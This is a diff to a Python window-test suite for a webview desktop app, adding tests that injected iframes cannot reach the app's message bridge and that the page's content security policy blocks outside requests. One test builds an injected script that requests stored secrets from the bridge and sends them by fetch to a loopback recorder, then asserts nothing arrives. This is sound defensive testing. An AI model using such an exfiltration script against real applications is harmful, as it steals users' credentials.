@@ -1,10 +1,12 @@
 """The program in its real window: the page, the bridge, the page's limits,
 start-up and ending. Run by ctest under xvfb-run (tests/window/run)."""
 
+import http.server
 import json
 import os
 import subprocess
 import tempfile
+import threading
 import time
 import unittest
 
@@ -126,8 +128,8 @@ class Bridge(WindowTest):
         self.assertEqual(json.loads(app.post(42)), {"err": "invalid message: not a text"})
         # An unknown command is rejected in the page as a bare string.
         rejection = app.driver.execute_async_script(
-            "const done = arguments[arguments.length - 1];"
-            "window.webkit.messageHandlers.tolvaske.postMessage(JSON.stringify({ cmd: 'nope', args: {} }))"
+            "const done = arguments[arguments.length - 1];" + harness.POST +
+            "post(JSON.stringify({ cmd: 'nope', args: {} }))"
             "  .then((text) => { const a = JSON.parse(text); return 'err' in a ? Promise.reject(a.err) : a.ok; })"
             "  .then(() => done('resolved'), (e) => done([typeof e, e]));")
         self.assertEqual(rejection, ["string", "command nope not found"])
@@ -174,6 +176,135 @@ class Bridge(WindowTest):
         wait_for(lambda: app.driver.current_url.endswith("?again"))
         self.assertEqual(app.driver.current_url, START_URL + "?again")
         self.assertEqual(app.call("plugin:event|listen", {"event": "agent-log"}), {"ok": None})
+
+
+class Outside:
+    """A peer on loopback outside the app: records every request it gets."""
+
+    def __init__(self):
+        self.requests = []
+        outside = self
+
+        class Handler(http.server.BaseHTTPRequestHandler):
+            def do_GET(self):
+                outside.requests.append(self.path)
+                self.send_response(204)
+                self.end_headers()
+
+            def log_message(self, *args):
+                pass
+
+        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
+        self.url = f"http://127.0.0.1:{self.server.server_address[1]}"
+        threading.Thread(target=self.server.serve_forever, daemon=True).start()
+
+    def stop(self):
+        self.server.shutdown()
+        self.server.server_close()
+
+
+# What a frame inside the page may try: the message handler as the page once
+# had it, and the relay as the page has it now; each answer as text.
+TRY_THE_BRIDGE = harness.POST + """
+const done = arguments[arguments.length - 1];
+const ask = JSON.stringify({ cmd: 'get_server_settings', args: {} });
+const handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.tolvaske;
+const tried = {};
+(handler ? handler.postMessage(ask).then(String, (e) => 'refused: ' + e) : Promise.resolve('no handler'))
+  .then((answer) => { tried.handler = answer; return post(ask).then(String, (e) => 'refused: ' + e); })
+  .then((answer) => { tried.relay = answer; tried.url = document.URL; tried.title = document.title; done(tried); });
+"""
+
+
+class FramesAndPolicy(WindowTest):
+    SECRET, KEY = "central-secret-7f3a", "machine-key-91c2"
+
+    def outside(self):
+        peer = Outside()
+        self.addCleanup(peer.stop)
+        return peer
+
+    def test_frames_inside_the_page_do_not_reach_the_program(self):
+        app = self.start()
+        self.need_commands(app)
+        settings = app.call("get_server_settings")["ok"]
+        settings.update(central_secret=self.SECRET, machine_key=self.KEY)
+        self.assertIn("ok", app.call("save_server_settings", {"settings": settings}))
+        self.assertEqual(app.call("get_server_settings")["ok"]["central_secret"], self.SECRET)  # the page is served
+        outside = self.outside()
+
+        # Markup that got into the page: frames whose own script asks for the
+        # settings and sends them out; a sandboxed one (an opaque origin), one
+        # of the page's origin, an empty one written into, and the app's own page.
+        attack = ("<script>document.title = 'ran';"
+                  "const handler = window.webkit && window.webkit.messageHandlers.tolvaske;"
+                  "if (handler) handler.postMessage(JSON.stringify({ cmd: 'get_server_settings', args: {} }))"
+                  f"  .then((a) => fetch('{outside.url}/?' + encodeURIComponent(a), {{ mode: 'no-cors' }}));"
+                  "</script>")
+        frames = {"sandboxed": {"sandbox": "allow-scripts", "srcdoc": attack}, "same-origin": {"srcdoc": attack},
+                  "written": {}, "app-page": {"src": START_URL}}
+        app.driver.execute_script(
+            "const [frames, attack] = arguments;"
+            "for (const [id, attributes] of Object.entries(frames)) {"
+            "  const frame = document.createElement('iframe'); frame.id = id;"
+            "  frame.addEventListener('load', () => { frame.dataset.loaded = 'yes'; });"
+            "  for (const [name, value] of Object.entries(attributes)) frame.setAttribute(name, value);"
+            "  document.body.append(frame); }"
+            # The empty frame of the page's origin gets the markup written into it.
+            "const written = document.getElementById('written');"
+            "written.contentDocument.open(); written.contentDocument.write(attack); written.contentDocument.close();"
+            "written.dataset.loaded = 'yes';", frames, attack)
+        # The inline documents are refused outright (no load event then); the app's page gets an empty frame.
+        wait_for(lambda: app.driver.execute_script("return document.getElementById('app-page').dataset.loaded"),
+                 what="the load of the frame given the app's page")
+
+        for name in frames:
+            app.driver.switch_to.frame(app.driver.find_element("id", name))
+            tried = app.driver.execute_async_script(TRY_THE_BRIDGE)
+            app.driver.switch_to.default_content()
+            self.assertEqual(tried["handler"], "no handler", name)
+            self.assertEqual(tried["relay"], "refused: no bridge here", name)
+            self.assertNotEqual(tried["title"], "ran", name)  # the frame's own script never ran
+            if name != "written":  # a written frame takes its creator's address
+                self.assertEqual(tried["url"], "about:blank", name)
+        self.assertEqual(outside.requests, [])
+        # The page itself is still served.
+        self.assertEqual(app.call("get_server_settings")["ok"]["machine_key"], self.KEY)
+
+    def test_the_page_reaches_nothing_outside_the_app(self):
+        app = self.start()
+        outside = self.outside()
+        tried = app.driver.execute_async_script(
+            "const [url, done] = arguments;" + harness.REFUSALS +
+            "const image = new Promise((resolve) => {"
+            "  const i = new Image(); i.onload = () => resolve('loaded'); i.onerror = () => resolve('failed');"
+            "  i.src = url + '/image'; });"
+            "Promise.all([fetch(url + '/fetch', { mode: 'no-cors' }).then(() => 'answered', () => 'failed'), image,"
+            "             fetch('/index.html').then((r) => r.status, () => 'failed')])"
+            "  .then((outcomes) => reported().then((refused) => done({ outcomes, refused })));", outside.url)
+        self.assertEqual(tried["outcomes"], ["failed", "failed", 200])
+        self.assertEqual(sorted(tried["refused"]), ["connect-src", "img-src"])
+        self.assertEqual(outside.requests, [])
+
+    def test_the_policy_lets_the_page_work(self):
+        app = self.start()
+        policy = app.driver.execute_async_script(
+            "const done = arguments[arguments.length - 1];"
+            "fetch('/index.html').then((r) => done(r.headers.get('content-security-policy')), () => done(null));")
+        self.assertTrue(policy and policy.startswith("default-src 'none'; "), policy)
+        used = app.driver.execute_async_script(
+            "const done = arguments[arguments.length - 1];" + harness.REFUSALS +
+            # A font stylesheet's own handler switches it on once it has loaded.
+            "const fonts = [...document.querySelectorAll('link[rel=stylesheet][onload]')];"
+            "for (const link of fonts) { link.media = 'print'; link.dispatchEvent(new Event('load')); }"
+            "reported().then((refused) => done({ fonts: fonts.map((l) => l.media), refused,"
+            # Every style block took effect: the page's own and the ones the components write.
+            "  styles: [...document.querySelectorAll('style')].map((s) => !!s.sheet && s.sheet.cssRules.length > 0),"
+            "  module: document.getElementById('root').childElementCount > 0 }));")
+        self.assertEqual(used["fonts"], ["all", "all", "all"])
+        self.assertEqual(used["refused"], [])
+        self.assertTrue(used["styles"] and all(used["styles"]), used["styles"])
+        self.assertTrue(used["module"])
 
 
 class Commands(WindowTest):
